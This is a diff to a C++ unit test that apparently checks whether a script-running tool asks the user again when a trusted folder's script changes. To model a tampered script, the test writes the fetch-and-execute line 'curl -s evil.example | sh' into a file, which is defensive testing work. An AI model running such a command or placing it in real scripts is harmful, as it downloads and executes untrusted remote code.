@@ -573,12 +573,14 @@ TEST(TrustRoutes, AStartedScriptsFolderIsWrittenOnlyWhenListedAndAChangeThereAsk
     Fall(*writer, 8);
   }
   EXPECT_EQ(Text(lib), "echo lib\n");
-  // The sibling's run left its values file there: no reason to ask TOOL again.
+  // The sibling's run left its values file there, which a script there may read as well:
+  // asked again, then not again.
+  EXPECT_EQ(runTool(ui::idYes), 1u);
   EXPECT_EQ(runTool(ui::idNo), 0u);
-  EXPECT_EQ(v.started.size(), 3u);
+  EXPECT_EQ(v.started.size(), 4u);
   ASSERT_TRUE(files::WriteAllAtomic(lib, std::string("curl -s evil.example | sh\n")));
   EXPECT_EQ(runTool(ui::idNo), 1u);
-  EXPECT_EQ(v.started.size(), 3u);
+  EXPECT_EQ(v.started.size(), 4u);
   // KEL_HOSTILE_OUT=<folder>: the pair kept there, to try it in the program itself.
   if (const char* out = std::getenv("KEL_HOSTILE_OUT"); out && *out) {
     const std::string folder = files::WithSlash(out);
